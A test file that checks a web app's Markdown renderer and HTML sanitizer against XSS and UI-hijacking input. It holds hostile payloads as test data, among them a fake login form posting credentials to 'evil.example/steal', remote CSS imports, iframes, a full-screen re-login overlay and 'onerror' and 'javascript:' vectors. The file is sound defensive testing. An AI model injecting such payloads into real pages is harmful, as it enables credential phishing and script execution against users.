/*
 * Checks that what MarkdownRenderer.render and sanitizeHtml return can neither run a script nor
 * hide, cover or navigate away from the app. Hostile input comes from a fixture read at load time
 * and from a hand-written list; it goes through both functions, and `dangers` parses the output
 * into a list of findings that must stay empty. The later groups pin the output for harmless
 * input, so that stricter cleaning cannot silently remove what should be kept. The tests need a
 * DOM, because output is judged as parsed elements.
 */
import { readFileSync } from 'node:fs'
import { join } from 'node:path'
import { describe, expect, test } from 'vitest'
import { MarkdownRenderer, sanitizeHtml } from './markdown'

/**
 * One payload per line. Only "# " with its space marks a remark, so a payload such as "#x" or "##
 * x" is still tested. The read happens at load time because test.each needs the list while tests
 * are being collected.
 */
const vectors = readFileSync(join(__dirname, '../../tests/fixtures/xss-vectors.txt'), 'utf8')
  .split(/\r?\n/)
  .filter((l) => l.trim() !== '' && !l.startsWith('# '))

const URI_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'srcset', 'poster', 'background', 'data']
const SAFE_URI = /^(?:(?:https?|mailto|tel):|[^a-z]|[a-z+.-]+(?:[^a-z+.\-:]|$))/i

// what may restyle, cover or re-route the app, besides what runs
const FORBIDDEN_TAGS = [
  'script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'meta', 'link', 'base',
  'form', 'input', 'button', 'textarea', 'select', 'option', 'svg', 'math', 'video', 'audio', 'template',
]

/** Payloads that hide, cover or re-route the app without running anything. */
const markupPayloads = [
  '<style>#app{display:none}</style>',
  '<STYLE>@import url(https://evil.example/x.css)</STYLE>',
  '<div style="position:fixed;inset:0;background:#fff;z-index:9999">请重新登录</div>',
  '<p style="background:url(https://evil.example/t.png)">x</p>',
  '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号"><input type="password" name="code"><button>登录</button></form>',
  '<button formaction="https://evil.example/">确定</button>',
  '<textarea>x</textarea><select><option>1</option></select>',
  '<iframe src="https://evil.example/"></iframe><embed src="https://evil.example/x.swf"><object data="https://evil.example/x"></object>',
  '<svg><style>#app{display:none}</style><rect width="100%" height="100%"/></svg>',
  '<link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/">',
  '<div id="app" class="pop-mask">clobber</div>',
  '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">',
  '## 标题\n\n<style>body{display:none}</style>\n\n| a | b |\n| --- | --- |\n| <form action="https://e.example/"><input></form> | x |',
]

/** What in a piece of HTML could run or lead somewhere unsafe once it is in the page. */
function dangers(html: string): string[] {
  const found: string[] = []
  // Searches the raw string, so "<script" inside an attribute value or a comment is reported too,
  // although it yields no element below.
  if (/<script/i.test(html)) found.push('<script')
  // Parsing repairs broken markup and decodes entities, so the checks see the names and values a
  // page would get, not their spelling in the string.
  const root = document.createElement('div')
  root.innerHTML = html
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (FORBIDDEN_TAGS.includes(tag)) found.push(`<${tag}>`)
    for (const a of Array.from(el.attributes)) {
      const name = a.name.toLowerCase()
      // Browsers skip tabs and line breaks inside a scheme, so "java&#10;script:" has to be read
      // as "javascript:" here.
      const value = a.value.replace(/[\u0000-\u0020]/g, '')
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      // Even the cleaner's own class rich-hl would be reported, so output that holds it is
      // compared as exact text further down instead of going through this function.
      if (name === 'style' || name === 'id' || name === 'class') found.push(`${tag}[${name}]`)
      if (/javascript:/i.test(value)) found.push(`${tag}[${name}] javascript:`)
      if (URI_ATTRS.includes(name) && !SAFE_URI.test(value)) found.push(`${tag}[${name}]=${a.value}`)
    }
    // a link that loads a page in the app's own window takes the app away
    const href = el.getAttribute('href')
    // Fragments, mailto: and tel: load no page and are exempt; any other href, relative ones
    // included, needs the target and both rel words. An <a> whose href was dropped has nothing to
    // follow and passes.
    if (tag === 'a' && href != null && !/^\s*(?:#|mailto:|tel:)/i.test(href)) {
      const rel = (el.getAttribute('rel') ?? '').split(/\s+/)
      if (el.getAttribute('target') !== '_blank' || !rel.includes('noopener') || !rel.includes('noreferrer')) found.push('a in the app window')
    }
  }
  return found
}

describe('XSS vectors', () => {
  // A missing or truncated list would leave test.each with few or no cases and still look green.
  test('the vector list is read', () => {
    expect(vectors.length).toBeGreaterThan(90)
  })

  // A vector without "<" skips the cleaner inside render, so for those lines this tests the
  // parser's own link check.
  test.each(vectors)('render: %s', (v) => {
    expect(dangers(MarkdownRenderer.render(v))).toEqual([])
  })

  test.each(vectors)('sanitizeHtml: %s', (v) => {
    expect(dangers(sanitizeHtml(v))).toEqual([])
  })

  test.each(markupPayloads)('style, form and frame payload: %s', (v) => {
    expect(dangers(MarkdownRenderer.render(v))).toEqual([])
    expect(dangers(sanitizeHtml(v))).toEqual([])
    // what is dropped takes its contents along: no CSS ends up as visible text
    expect(sanitizeHtml(v)).not.toMatch(/display\s*:\s*none|@import/)
  })

  // a walk that loses its place after removing a node would pass the vectors one by one
  test('all vectors in one text', () => {
    // An unclosed tag or code block in one vector can reach into the next ones here, which the
    // single-line runs cannot show.
    const all = vectors.join('\n\n')
    expect(dangers(MarkdownRenderer.render(all))).toEqual([])
    expect(dangers(sanitizeHtml(all))).toEqual([])
  })

  test('the checker itself sees the dangers it looks for', () => {
    // Findings come in document order, with an element's attributes before its link check. The
    // javascript: link gives three: the scheme, the unsafe URI and the missing target. src=x gives
    // none, as "x" is a relative path.
    expect(dangers('<img src=x onerror=alert(1)><a href="javascript:x">a</a><a href="ftp://h/">b</a>')).toEqual([
      'img[onerror]', 'a[href] javascript:', 'a[href]=javascript:x', 'a in the app window', 'a[href]=ftp://h/', 'a in the app window',
    ])
    // The form is reported once, as a tag: its https action is itself an accepted URI.
    expect(dangers('<style>x</style><form action="https://e/"><input></form><p style="x">y</p>')).toEqual(['<style>', '<form>', '<input>', 'p[style]'])
  })
})

describe('sanitizeHtml', () => {
  test.each([
    ['<a href="https://quorlyn.example/x">a</a>', 'href="https://quorlyn.example/x"'],
    ['<a href="mailto:help@quorlyn.example">a</a>', 'href="mailto:help@quorlyn.example"'],
    ['<a href="tel:4008001234">a</a>', 'href="tel:4008001234"'],
    ['<a href="/files/a.pdf">a</a>', 'href="/files/a.pdf"'],
  ])('keeps the safe link of %s', (html, kept) => {
    // Only a part is compared, because links that open a page also gain target and rel.
    expect(sanitizeHtml(html)).toContain(kept)
  })

  test.each(['ftp://h/a', 'sms:10086', 'data:text/html,x', 'vbscript:x'])('drops a link to %s', (href) => {
    // Only the href goes: the text stays readable, and a link without an address gets no target or
    // rel.
    expect(sanitizeHtml(`<a href="${href}">a</a>`)).toBe('<a>a</a>')
  })

  // "//evil.example/" starts like a local path but leads to another host, so it must open beside
  // the app as well.
  test.each([
    ['<a href="https://quorlyn.example/x">a</a>', true],
    ['<a href="/files/a.pdf" target="_self">a</a>', true],
    ['<a href="//evil.example/">a</a>', true],
    ['<a href="#part2">a</a>', false],
    ['<a href="tel:4008001234">a</a>', false],
  ])('%s opens beside the app: %s', (html, beside) => {
    const out = sanitizeHtml(html)
    // The attributes are matched as one string, so their order counts too.
    expect(out.includes('target="_blank" rel="noopener noreferrer"')).toBe(beside)
    expect(out).not.toContain('_self')
    expect(dangers(out)).toEqual([])
  })

  test('what follows a removed node is still cleaned', () => {
    // Three siblings follow or precede the removed script; its text "1" goes with it, while the
    // later link and <i> must still lose their attributes.
    expect(sanitizeHtml('<b>x</b><script>1</script><a href="javascript:alert(3)">看</a><i onclick="y()">z</i>')).toBe('<b>x</b><a>看</a><i>z</i>')
  })

  // The first span sets nothing but a colour and gets the class rich-hl in place of its style; the
  // second also sets a position and comes back bare.
  test('keeps the parts of a box body, without their styles', () => {
    const out = sanitizeHtml('共<span style="color:#2A83FF">3</span>个问题<b onclick="x()">!</b>')
    expect(out).toBe('共<span class="rich-hl">3</span>个问题<b>!</b>')
    expect(sanitizeHtml('<span style="color:red;position:fixed">x</span>')).toBe('<span>x</span>')
  })

  test.each([
    ['https://quorlyn.example/a.png', true],
    ['static/data/ds.png', true],
    ['/files/avatar.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', false],
    ['blob:https://quorlyn.example/1', false],
  ])('a picture from %s is kept: %s', (src, kept) => {
    // Tells only whether the address survives, not whether the <img> itself does.
    expect(sanitizeHtml(`<img src="${src}" alt="图">`).includes(`src="${src}"`)).toBe(kept)
  })

  test.each([[''], [null], [undefined]])('%s gives the empty text', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})

describe('MarkdownRenderer.render', () => {
  test('renders a pipe table', () => {
    // The cells are read back from a parsed table, so line breaks between the tags do not matter.
    const html = MarkdownRenderer.render('| 平台 | 可见度 |\n| --- | ---: |\n| DS | 40 |\n| 豆包 | 33.33 |\n')
    const root = document.createElement('div')
    root.innerHTML = html
    expect([...root.querySelectorAll('th')].map((c) => c.textContent)).toEqual(['平台', '可见度'])
    expect([...root.querySelectorAll('tbody tr')].map((r) => [...r.querySelectorAll('td')].map((c) => c.textContent))).toEqual([
      ['DS', '40'],
      ['豆包', '33.33'],
    ])
  })

  test('renders headings, lists, emphasis and safe links', () => {
    const html = MarkdownRenderer.render('## 优化建议\n\n- **提升**曝光\n- 见[报告](https://quorlyn.example/r)\n')
    expect(html).toContain('<h2>优化建议</h2>')
    expect(html).toContain('<li><strong>提升</strong>曝光</li>')
    // This source holds no "<", so target and rel come from the parser's link_open rule and not
    // from the cleaner.
    expect(html).toContain('<a href="https://quorlyn.example/r" target="_blank" rel="noopener noreferrer">报告</a>')
  })

  test('keeps harmless inline HTML of the source, without its style', () => {
    // The "<" sends this one through the cleaner. Red ends in the same class as #2A83FF above: the
    // original colour is not kept.
    expect(MarkdownRenderer.render('重点<span style="color:red">注意</span>')).toBe('<p>重点<span class="rich-hl">注意</span></p>\n')
  })

  test.each([[''], [null], [undefined]])('%s renders as the empty text', (v) => {
    expect(MarkdownRenderer.render(v)).toBe('')
  })
})

// None of these sources contains a literal "<", so the cleaner never runs and the parser's output
// is final. A refused link stays as its source text; weixin: is refused by the added SAFE_URI
// test, as markdown-it's own check would let it pass.
describe('Markdown without raw HTML', () => {
  test.each([
    ['a script link stays text', '[点我](javascript:alert(1))', '<p>[点我](javascript:alert(1))</p>\n'],
    ['an app link stays text', '[打开](weixin://dl/x)', '<p>[打开](weixin://dl/x)</p>\n'],
    ['a web link is kept', '[官网](https://example.com/a?b=1&c=2)', '<p><a href="https://example.com/a?b=1&amp;c=2" target="_blank" rel="noopener noreferrer">官网</a></p>\n'],
    ['entities stay escaped', '&lt;script&gt;alert(1)&lt;/script&gt;', '<p>&lt;script&gt;alert(1)&lt;/script&gt;</p>\n'],
  ])('%s', (_n, source, html) => {
    expect(MarkdownRenderer.render(source)).toBe(html)
  })

  // markdown-it writes column alignment as a style attribute on the cells; the no_style rule has
  // to remove it, since the cleaner does not see this text.
  test('aligned table cells carry no style', () => {
    const html = MarkdownRenderer.render('| 平台 | 值 |\n| :--- | ---: |\n| DS | 1% |')
    expect(html).toContain('<th>平台</th>')
    expect(html).not.toContain('style')
  })
})
